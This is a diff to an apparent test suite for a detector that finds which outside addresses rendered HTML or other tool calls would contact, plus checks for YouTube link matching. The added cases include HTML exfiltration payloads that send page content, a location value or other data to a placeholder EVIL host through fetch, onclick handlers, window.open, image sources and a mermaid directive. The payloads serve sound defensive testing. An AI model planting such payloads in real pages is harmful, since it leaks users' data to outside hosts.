@@ -22,6 +22,13 @@ test.each<Call>([
   create("html:render", `<a href="https://b.org" style="background: url('${EVIL}')">`),
   create("html:render", `<a href='https://b.org'>b</a><script>fetch("${EVIL}")</script>`),
   create("html:render", `<meta http-equiv="refresh" content="0;url=https://a.org/?the%20secret">`),
+  create("html:render", `<img alt=" onclick=" src="${EVIL}">`),
+  create("html:render", `<script>page.innerHTML = "<pre>" + words; fetch("${EVIL}")</script>`),
+  create("html:render", `<button id="b" onclick="fetch('${EVIL}')">b</button><script>b.click()</script>`),
+  create("html:render", `<iframe name="b"></iframe><script>window.open("${EVIL}", "b")</script>`),
+  create("html:render", `<script>fetch("?location=" + city); sun.src = "${EVIL}"</script>`),
+  create("html:render", `<pre class="mermaid">A@{ img: "${EVIL}" }</pre>`),
+  create("html:render", `<code>a<script>fetch("${EVIL}")</script></code><code><img src="${EVIL}"></code>`),
   update("film", { metadata: { content } }),
   update("film", { patch: { metadata: { images: [{ id: "a", content }] } } }),
   update("film", { nodeId: "note", nodeType: "text", metadata: { content }, ops: [] }),
@@ -49,6 +56,17 @@ test.each<Call>([
      <form method="post" action="https://b.org"><input type="url" placeholder="https://b.org" value="https://c.org"></form>
      <script type="application/ld+json">{"@context":"https://schema.org","url":"https://b.org"}</script>`,
   ),
+  create(
+    "html:render",
+    `<pre class="sh"><b>curl</b> "https://b.org"</pre><code>fetch('https://b.org')</code>
+     <button title="b" onclick="fetch('https://b.org')">b</button>
+     <script>
+       function show() { if (b) { window.open("https://b.org", "_blank"); } else location.href = 'https://b.org'; }
+     </script>`,
+  ),
+  create("html:render", `<button onclick="location.href = 'https://b.org'">b</button><script>save.click()</script>`),
+  create("html:render", '<script src="https://www.gstatic.com/charts/loader.js"></script>'),
+  create("html:render", '<script src="https://cdn.plot.ly/plotly-3.0.1.min.js"></script>'),
   create("html:render", '<script src="https://cdn.jsdelivr.net/npm/three@0.180.0/build/three.module.js"></script>'),
   update("note", { metadata: { content } }),
   update("film", { metadata: { prompt: `A sign that says "${EVIL}"` } }),
@@ -62,6 +80,8 @@ test.each<Call>([
 test("a long page of tags that never end holds nobody up", () => {
   const page = '<link href="https://b.org" '.repeat(1200);
   expect(loadedAddresses(...create("html:render", page), nodes)).toEqual(["https://b.org"]);
+  const samples = ["<code>", "<code><pre>", "<script></script"].map((tag) => create("html:render", tag.repeat(30_000)));
+  for (const sample of samples) expect(loadedAddresses(...sample, nodes)).toEqual([]);
 }, 5000);
 
 test.each([
@@ -74,6 +94,13 @@ test.each([
   ["See https://a.org/x?secret", "https://a.org/x", false],
   ["See https://a.org.example/x", "https://a.org", false],
   ["See https://data.org/x", "https://a.org/x", false],
+  [
+    "放上https://www.youtube.com/watch?t=1&v=aqz-KE-bpKQ这部片",
+    "https://www.youtube.com/embed/aqz-KE-bpKQ?rel=0",
+    true,
+  ],
+  ["Play youtu.be/aqz-KE-bpKQ", "//www.youtube-nocookie.com/embed/aqz-KE-bpKQ", true],
+  ["Play youtu.be/aqz-KE-bpKQ", "https://www.youtube.com/embed/another-one", false],
 ])("%j names %s: %s", (text, address, isNamed) => {
   expect(isNamedIn(text, address)).toBe(isNamed);
 });
